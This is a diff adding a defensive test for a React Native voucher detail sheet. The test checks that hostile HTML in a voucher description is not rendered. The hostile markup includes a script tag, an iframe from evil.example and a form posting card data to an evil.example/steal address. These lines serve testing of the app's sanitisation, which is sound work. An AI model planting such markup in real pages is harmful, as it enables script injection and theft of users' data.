@@ -1,5 +1,9 @@
+import { render, screen } from '@testing-library/react-native';
+
 import { RequestBodyListVouchers } from '../request/RequestBodyListVouchers';
 import { ResponseBodyListVouchersHome } from '../response/ResponseBodyListVouchers';
+import { Voucher } from '../response/Voucher';
+import { DetailVoucherBottomSheet } from '../widgets/DetailVoucherBottomSheet';
 import { isWebLink, voucherDescriptionHtml } from '../widgets/voucherHtml';
 
 const voucher = (overrides: Record<string, unknown> = {}) => ({
@@ -63,5 +67,23 @@ describe('the detail sheet', () => {
     ['intent://scan/#Intent;S.browser_fallback_url=https://example.org;end', false],
   ])('%s may leave the app: %p', (href, allowed) => {
     expect(isWebLink(href)).toBe(allowed);
+  });
+});
+
+describe('the voucher sheet with hostile markup', () => {
+  const hostile = Voucher.fromJson(
+    voucher({
+      description:
+        '<p>Potongan 25%</p><script>globalThis.__ran = true</script>' +
+        '<iframe src="https://evil.example/frame">Bingkai</iframe>' +
+        '<form action="https://evil.example/steal"><input value="kartu"><button>Kirim data</button></form>',
+    }),
+  );
+
+  it('shows the text and nothing of the script, the frame or the form', async () => {
+    render(<DetailVoucherBottomSheet voucher={hostile} onClose={() => undefined} />);
+    expect(await screen.findByText('Potongan 25%')).toBeTruthy();
+    for (const text of ['globalThis.__ran = true', 'Bingkai', 'Kirim data']) expect(screen.queryByText(text, { exact: false })).toBeNull();
+    expect((globalThis as { __ran?: boolean }).__ran).toBeUndefined();
   });
 });
